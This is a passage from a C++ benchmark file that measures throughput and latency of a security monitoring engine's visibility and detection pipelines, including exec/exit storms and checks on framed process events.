    };
    const auto framedWith = [&](ULONG64 upid, bool FrameWatch::Framed::*flag) {
        return count(EVENT_PROCESS_EXECUTED, [&](const FrameWatch::Framed &f) { return f.Upid == upid && f.*flag; });
    };
    check(count(EVENT_PROCESS_EXECUTED, of(base + 1)) == 1, "the piped download's start framed once");
    check((framedWith(base + 1, &FrameWatch::Framed::Url) == 1) == detection, "its URL captured");
    check((count(kMigoTemplateResult, any) != 0) == detection, "a template result");
    check((framedWith(base + 2, &FrameWatch::Framed::Verdict) == 1) == detection, "the allow-listed start's verdict");
    check(framedWith(base + 1, &FrameWatch::Framed::Verdict) == 0, "no verdict outside the allow-listed directory");
    check((count(EVENT_PROCESS_EXECUTED, of(base + 3)) == 0) == detection, "the noisy image's start kept back");
    long bounded = 0;
    for (int i = 0; i < kBoundedStarts; ++i) {
        bounded += count(EVENT_PROCESS_EXECUTED, of(base + 100 + i));
    }
    check(detection ? bounded >= 1 && bounded <= 20 : bounded == kBoundedStarts, "the bounded image's starts limited");
    check((count(kProcessConnectAfterStart, any) == 1) == detection, "the start-then-connect correlation");
    fprintf(
        stderr,
        "%s road: URL %ld, template results %ld, verdicts %ld, noisy framed %ld, bounded framed %ld of %d, rollups %ld\n",
        detection ? "detection" : "visibility", static_cast<long>(framedWith(base + 1, &FrameWatch::Framed::Url)),
        static_cast<long>(count(kMigoTemplateResult, any)),
        static_cast<long>(framedWith(base + 2, &FrameWatch::Framed::Verdict)),
        static_cast<long>(count(EVENT_PROCESS_EXECUTED, of(base + 3))), bounded, kBoundedStarts,
        static_cast<long>(count(kProcessConnectAfterStart, any)));
    {
        std::lock_guard lock(g_Watch.Lock);
        g_Watch.Listing = false;
        g_Watch.Listed.clear();
    }
    DrainCommunicationsLog();
    return failures;
}

// The road of the argument on the active bus; whether the detection
// content is in force there (a start of the bounded image gets its verdict).
bool Select(benchmark::State &state, World &w)
{
    const bool detection = state.range(0) == 1;
    w.Active.Set(detection ? w.Detection->Bus : w.Visibility->Bus);
    state.SetLabel(detection ? "detection" : "visibility");
    DrainCommunicationsLog();
    return detection;
}

// Argument 0: the visibility-only road; 1: the detection road.
void BM_Road(benchmark::State &state)
{
    World &w = Shared();
    Select(state, w);
    const ULONG64 framesBefore = g_Watch.Frames;
    const ULONG64 refusedBefore = g_Watch.Refused;
    size_t next = 0;
    for (auto _ : state) {
        Push(w, w.Stream[next]);
        NextRecord(state, w, &next);
    }
    state.SetItemsProcessed(state.iterations());
    state.counters["frames_per_record"] = static_cast<double>(g_Watch.Frames - framesBefore) /
                                          static_cast<double>(std::max<int64_t>(1, state.iterations()));
    state.counters["refused"] = static_cast<double>(g_Watch.Refused - refusedBefore);
}
BENCHMARK(BM_Road)->Arg(0)->Arg(1)->UseRealTime();

// Both roads in one loop: a turn of records (the argument) on one, then as
// many on the other (the order swapped each iteration), each road's time
// taken apart, so that the load of a shared machine falls on both alike.
// Counters: each road's records per second and the detection road's share
// of the visibility rate. Short turns share the caches between the roads.
void BM_RoadPair(benchmark::State &state)
{
    World &w = Shared();
    struct Side {
        Road *On;
        size_t Next = 0;
        double Seconds = 0;
        double Records = 0;
    };
    Side sides[2] = {{w.Visibility.get()}, {w.Detection.get()}};
    const int turn = static_cast<int>(state.range(0));
    DrainCommunicationsLog();
    bool swapped = false;
    for (auto _ : state) {
        for (int which = 0; which < 2; ++which) {
            Side &side = sides[which ^ static_cast<int>(swapped)];
            w.Active.Set(side.On->Bus);
            Clock::time_point start = Clock::now();
            for (int i = 0; i < turn; ++i) {
                Push(w, w.Stream[side.Next]);
                if (++side.Next == w.Stream.size()) {
                    side.Next = 0;
                }
                if ((i & 511) == 511) {
                    // The log drained untimed, as in BM_Road.
                    side.Seconds += std::chrono::duration<double>(Clock::now() - start).count();
                    DrainCommunicationsLog();
                    start = Clock::now();
                }
            }
            side.Seconds += std::chrono::duration<double>(Clock::now() - start).count();
            side.Records += turn;
            DrainCommunicationsLog();
        }
        swapped = !swapped;
    }
    const double visibility = sides[0].Records / std::max(sides[0].Seconds, 1e-9);
    const double detection = sides[1].Records / std::max(sides[1].Seconds, 1e-9);
    state.counters["visibility_per_s"] = visibility;
    state.counters["detection_per_s"] = detection;
    state.counters["ratio"] = detection / visibility;
}
BENCHMARK(BM_RoadPair)->Arg(512)->Arg(8192)->UseRealTime();

// Argument as BM_Road's; each iteration times one record from the hand-off
// to its frame.
void BM_RingToFrame(benchmark::State &state)
{
    World &w = Shared();
    Select(state, w);
    std::vector<double> nanoseconds;
    std::vector<double> rollups;
    nanoseconds.reserve(1 << 20);
    rollups.reserve(1 << 18);
    ULONG64 unframed = 0;
    size_t next = 0;
    for (auto _ : state) {
        const Record &record = w.Stream[next];
        g_Watch.Awaited = record.EventId;
        g_Watch.Seen = false;
        g_Watch.RollupSeen = false;
        const Clock::time_point start = Clock::now();
        Push(w, record);
        if (g_Watch.Seen) {
            if (nanoseconds.size() < nanoseconds.capacity()) {
                nanoseconds.push_back(std::chrono::duration<double, std::nano>(g_Watch.At - start).count());
            }
        } else {
            ++unframed;
        }
        if (g_Watch.RollupSeen && rollups.size() < rollups.capacity()) {
            rollups.push_back(std::chrono::duration<double, std::nano>(g_Watch.RollupAt - start).count());
        }
        g_Watch.Awaited = 0;
        NextRecord(state, w, &next);
    }
    if (!nanoseconds.empty()) {
        std::sort(nanoseconds.begin(), nanoseconds.end());
        state.counters["p50_ns"] = nanoseconds[nanoseconds.size() / 2];
        state.counters["p99_ns"] = nanoseconds[nanoseconds.size() * 99 / 100];
    }
    if (!rollups.empty()) {
        std::sort(rollups.begin(), rollups.end());
        state.counters["rollup_p50_ns"] = rollups[rollups.size() / 2];
        state.counters["rollup_p99_ns"] = rollups[rollups.size() * 99 / 100];
    }
    state.counters["unframed_share"] =
        static_cast<double>(unframed) / static_cast<double>(std::max<int64_t>(1, state.iterations()));
}
BENCHMARK(BM_RingToFrame)->Arg(0)->Arg(1);

// Argument as BM_Road's; each iteration one short-lived process as a fork
// and exec storm makes them: the start of a new process of one of the 64
// images, then its end, both records through their handlers and routes to
// their frames (the start, its end, its reaping and its tree's end). The
// records are made in batches outside the timing, each process new: the
// model, the correlator and the bounding state see each one once.
void BM_ExecExit(benchmark::State &state)
{
    World &w = Shared();
    Select(state, w);
    static ULONG64 upid = 0x700000000000ull;
    static ULONG64 seqno = 1ull << 40;
    static ULONG64 time = 1720000000000000000ull;
    constexpr size_t kBatch = 512;
    std::vector<Record> pairs;
    const auto refill = [&] {
        pairs.clear();
        for (size_t i = 0; i < kBatch; ++i) {
            ++upid;
            const Images::Image &tool = w.Pictures.Tools[upid % w.Pictures.Tools.size()];
            pairs.push_back(Record{EVENT_PROCESS_EXECUTED, Exec(upid, kShellUpid, ++seqno, time += 1000, tool,
                                                                tool.Path + '\0' + "--run" + '\0')});
            pairs.push_back(Record{EVENT_PROCESS_TERMINATED,
                                   Exit(upid, static_cast<LONG>(0x300000 + (upid & 0xFFFF)), time += 1000)});
        }
    };
    refill();
    const ULONG64 framesBefore = g_Watch.Frames;
    size_t next = 0;
    for (auto _ : state) {
        Push(w, pairs[next]);
        Push(w, pairs[next + 1]);
        next += 2;
        if (next == pairs.size()) {
            state.PauseTiming();
            DrainCommunicationsLog();
            refill();
            next = 0;
            state.ResumeTiming();
        }
    }
    state.SetItemsProcessed(state.iterations());
    state.counters["frames_per_pair"] = static_cast<double>(g_Watch.Frames - framesBefore) /
                                        static_cast<double>(std::max<int64_t>(1, state.iterations()));
}
BENCHMARK(BM_ExecExit)->Arg(0)->Arg(1)->UseRealTime();

} // namespace

// QV_BENCH_TRACE set: the components' trace lines of the run follow the
// figures, to see what a road's components complained of.
int main(int argc, char **argv)
{
    g_PrivatePaths = MakePrivatePaths();
    if (!g_PrivatePaths) {
        fprintf(stderr,
                "no mount namespace of its own (%s): the images the content names do not exist, their "
                "hashing fails\n",
                strerror(errno));
    }
    benchmark::Initialize(&argc, argv);
    if (benchmark::ReportUnrecognizedArguments(argc, argv)) {
        return 1;
    }
    benchmark::RunSpecifiedBenchmarks();
    benchmark::Shutdown();
    if (getenv("QV_BENCH_TRACE") != nullptr) {
        fprintf(stderr, "%s\n", Shared().Trace->Text().c_str());
    }
    return 0;
}
